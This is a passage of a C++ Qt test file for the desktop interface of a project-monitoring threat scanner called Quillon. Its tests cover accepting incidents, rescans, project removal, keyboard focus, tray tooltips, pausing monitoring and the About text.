        if (child<QLabel>(box, "severity")->text() == "CRITICAL") {
            critical = box;
        }
    }
    ASSERT_NE(critical, nullptr);
    nextReason = QStringLiteral("our own obfuscated generator");
    child<QPushButton>(critical, "accept")->click();
    // Accepting an incident stores an entry for each of its findings, hence more than one, yet the
    // accepted list shows a single row for the incident.
    ASSERT_GT(accepted->entries(monitor->url).size(), 1u);
    ASSERT_EQ(details->acceptedRows().size(), 1);
    EXPECT_TRUE(details->acceptedRows()[0]->findChild<QLabel*>()->text().contains(
        "more finding(s) of the same incident"))
        << details->acceptedRows()[0]->findChild<QLabel*>()->text().toStdString();
    const QString report = details->reportText();
    EXPECT_TRUE(report.contains("  accepted: our own obfuscated generator"))
        << report.toStdString();
    EXPECT_TRUE(report.contains("  incident: ")) << report.toStdString();
    EXPECT_TRUE(
        report.contains("Classic scanner listing (the score of the classic rules, not the "
                        "verdict):"));
    // Restoring that single row removes every entry the incident stored.
    details->acceptedRows()[0]->findChild<QPushButton*>()->click();
    EXPECT_TRUE(accepted->entries(monitor->url).empty());
}

TEST_F(DesktopActions, RescanNowStartsExactlyOneMoreCycle) {
    const auto dashboard = monitoredDashboard("Live");
    const auto monitor = dashboard->registry().projects().front();
    // Rescans the project from its details window, whose loop is already waiting after its first
    // cycle.
    dashboard->details(*monitor)->rescanButton()->click();
    // Two sleeps cover the first cycle and the rescanned one. A count still at 2 after another 50
    // ms, on a single started worker, shows the click added exactly one cycle.
    pause->waitForSleeps(2);
    EXPECT_EQ(cycles.value(), 2);
    EXPECT_EQ(workers.started(), 1u);
    QTest::qWait(50);
    EXPECT_EQ(cycles.value(), 2);
}

TEST_F(DesktopActions, RemovalStopsTheLoopAndUpdatesTheStore) {
    const auto dashboard = monitoredDashboard("Gone");
    const auto monitor = dashboard->registry().projects().front();

    // The fake confirmation first answers no, so the project must stay after the question is
    // asked.
    confirmAnswer = false;
    // The card's remove signal is emitted directly, standing in for the card's own control.
    emit cardAt(*dashboard, 0)->removeRequested();
    ASSERT_TRUE(QTest::qWaitFor([&] { return questions.size() == 1; }, 2000));
    EXPECT_EQ(dashboard->registry().projects().size(), 1u);

    confirmAnswer = true;
    emit cardAt(*dashboard, 0)->removeRequested();
    ASSERT_TRUE(QTest::qWaitFor([&] { return dashboard->registry().projects().empty(); }, 2000));
    EXPECT_EQ(questions.back(),
              "Remove \u201cGone\u201d from Quillon? Its monitoring stops; the folder is not "
              "touched.");
    // With no projects left, the first card is the empty-state card, and the details window is
    // gone too.
    EXPECT_NE(qobject_cast<EmptyStateCard*>(dashboard->cards().value(0)), nullptr);
    EXPECT_EQ(dashboard->details(*monitor), nullptr);
    // A new store loaded from the same defaults proves the removal was saved, not only held in
    // memory.
    monitor::URLStore fresh(defaults, platform::systemBookmarks());
    fresh.load();
    EXPECT_TRUE(fresh.urls().empty());
    // The loop has ended: joining needs no release of its pause.
    workers.join();
    EXPECT_EQ(cycles.value(), 1);
}

TEST_F(DesktopActions, CardsAreReachedByKeyboardAndKeepFocusAcrossRebuilds) {
    auto dashboard = makeDashboard();
    showAndRestore(*dashboard);
    for (const char* name : {"First", "Second"}) {
        chooser.next = project(name);
        dashboard->addProjectButton()->click();
    }
    dashboard->activateWindow();
    // Index 1 is "First", because the cards list the newest project first.
    cardAt(*dashboard, 1)->setFocus();
    ASSERT_TRUE(QTest::qWaitFor([&] { return cardAt(*dashboard, 1)->hasFocus(); }, 2000));
    // After a rebuild, focus must still be on the card at the same index.
    dashboard->rebuildDashboard();
    EXPECT_TRUE(cardAt(*dashboard, 1)->hasFocus());
    EXPECT_EQ(cardAt(*dashboard, 1)->nameLabel()->fullText(), "First");
    QTest::keyClick(cardAt(*dashboard, 1), Qt::Key_Return);
    // projects()[1] is "First", in the same newest-first order as the cards.
    const auto first = dashboard->registry().projects()[1];
    ASSERT_NE(dashboard->details(*first), nullptr);
    EXPECT_TRUE(dashboard->details(*first)->isVisible());
    EXPECT_EQ(cardAt(*dashboard, 1)->focusPolicy(), Qt::StrongFocus);
}

TEST_F(DesktopActions, TrayStateAndClosingIntoTheTray) {
    struct Row {
        const char* name;
        std::vector<std::pair<bool, bool>> projects;  // scanning, infected
        QString toolTip;
    };
    // A project that is both scanning and infected counts as a threat; "scanning" shows only when
    // there are no threats, and no projects reads as all clean.
    const Row rows[] = {
        {"no projects", {}, "Quillon: all clean"},
        {"all clean", {{false, false}, {false, false}}, "Quillon: all clean"},
        {"scanning", {{true, false}, {false, false}}, "Quillon: scanning"},
        {"a threat being rescanned still counts",
         {{true, true}, {false, false}},
         "Quillon: 1 threat"},
        {"two threats", {{false, true}, {false, true}}, "Quillon: 2 threats"},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        std::vector<std::shared_ptr<monitor::ProjectMonitor>> projects;
        for (const auto& [scanning, infected] : row.projects) {
            auto monitor = std::make_shared<monitor::ProjectMonitor>(platform::FileURL("/p", true));
            monitor->isScanning = scanning;
            monitor->isInfected = infected;
            projects.push_back(monitor);
        }
        EXPECT_EQ(trayState(projects).toolTip, row.toolTip);
    }

    platform::MemoryLoginItem login;
    int quits = 0;
    // The last argument hands the window an in-memory login item, a flag and a quit callback that
    // counts calls, so the test can see a quit without ending the application.
    MainWindow window(
        makeRegistry(), queue, ScannerViewController::Options{20ms, QUrl(), {}, {}, {}, {}, {}},
        chooser, [](const platform::FileURL&) { return true; }, {&login, true, [&] { ++quits; }});
    window.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&window));
    ASSERT_NE(window.trayIcon(), nullptr);
    // Waits for the loading overlay to hide before it adds projects.
    ASSERT_TRUE(
        QTest::qWaitFor([&] { return !window.dashboard()->loadingOverlay()->isVisible(); }, 5000));
    chooser.next = project("Infected");
    window.dashboard()->addProjectButton()->click();
    auto monitor = window.dashboard()->registry().projects().front();
    monitor->isInfected = true;
    window.dashboard()->rebuildDashboard();
    EXPECT_EQ(window.trayIcon()->toolTip(), "Quillon: 1 threat");
    // The tray lists the threatened projects; each entry opens its details.
    EXPECT_EQ(window.threatEntries(), QStringList{QString::fromUtf8("Threat in Infected\u2026")});

    // View › Sort By › Status puts threats first; Added keeps the list's own order (the newest
    // first).
    chooser.next = project("Calm");
    window.dashboard()->addProjectButton()->click();
    const auto calm = window.dashboard()->registry().projects().front();
    // Calm gets a scan date, so it reads as scanned and clean beside the infected project.
    calm->lastScanDate = std::chrono::system_clock::now();
    const auto cardNames = [&] {
        QStringList names;
        for (QWidget* card : window.dashboard()->cards()) {
            if (auto* projectCard = qobject_cast<ProjectCard*>(card)) {
                names.append(projectCard->nameLabel()->fullText());
            }
        }
        return names;
    };
    window.dashboard()->rebuildDashboard();
    // The default order, before any sort is chosen, is newest first.
    EXPECT_EQ(cardNames(), (QStringList{"Calm", "Infected"}));
    window.dashboard()->setSortOrder(ScannerViewController::SortOrder::status);
    EXPECT_EQ(cardNames(), (QStringList{"Infected", "Calm"}));
    window.dashboard()->setSortOrder(ScannerViewController::SortOrder::added);
    EXPECT_EQ(cardNames(), (QStringList{"Calm", "Infected"}));

    // Pause monitoring from the tray: the tooltip says until when, and Resume takes its place.
    ASSERT_NE(window.trayAction("Pause Monitoring for 1 Hour"), nullptr);
    // Before a pause, Resume is hidden.
    EXPECT_FALSE(window.trayAction("Resume Monitoring")->isVisible());
    window.trayAction("Pause Monitoring for 1 Hour")->trigger();
    EXPECT_TRUE(window.dashboard()->registry().pausedUntil().has_value());
    EXPECT_TRUE(
        window.trayIcon()->toolTip().startsWith("Quillon: 1 threat; monitoring paused until"))
        << window.trayIcon()->toolTip().toStdString();
    EXPECT_TRUE(window.trayAction("Resume Monitoring")->isVisible());
    // While monitoring is paused, the other pause choices are hidden and Resume is shown.
    EXPECT_FALSE(window.trayAction("Pause Monitoring Until Tomorrow")->isVisible());
    window.trayAction("Resume Monitoring")->trigger();
    EXPECT_FALSE(window.dashboard()->registry().pausedUntil().has_value());
    EXPECT_EQ(window.trayIcon()->toolTip(), "Quillon: 1 threat");

    window.close();
    EXPECT_FALSE(window.isVisible());
    // Closing only hides the window; the quit callback has not run.
    EXPECT_EQ(quits, 0);  // still monitoring, in the tray
    window.showDashboard();
    EXPECT_TRUE(window.isVisible());

    ASSERT_NE(window.startAtLoginAction(), nullptr);
    // Each trigger flips the login item, so two triggers leave it as it started.
    window.startAtLoginAction()->trigger();
    EXPECT_TRUE(login.isEnabled());
    window.startAtLoginAction()->trigger();
    EXPECT_FALSE(login.isEnabled());

    // Help › About Quillon: the version, the licence and the libraries with theirs.
    QAction* about = nullptr;
    // Looks through the items of every top-level menu; an action with no menu adds an empty list.
    for (QAction* action : window.menuBar()->actions()) {
        for (QAction* item :
             action->menu() != nullptr ? action->menu()->actions() : QList<QAction*>{}) {
            if (item->text() == "About Quillon") {
                about = item;
            }
        }
    }
    ASSERT_NE(about, nullptr);
    const QString text = MainWindow::aboutText();
    // The about text must contain the build's version text, the rights line, a library name and a
    // licence identifier.
    for (const char* part : {QUILLON_VERSION_TEXT, "All rights reserved", "pugixml", "LGPL-3.0"}) {
        EXPECT_TRUE(text.contains(QString::fromUtf8(part))) << part;
    }

    // quit runs the quit callback exactly once.
    window.quit();
    EXPECT_EQ(quits, 1);
}

}  // namespace
}  // namespace quillon::ui::testing
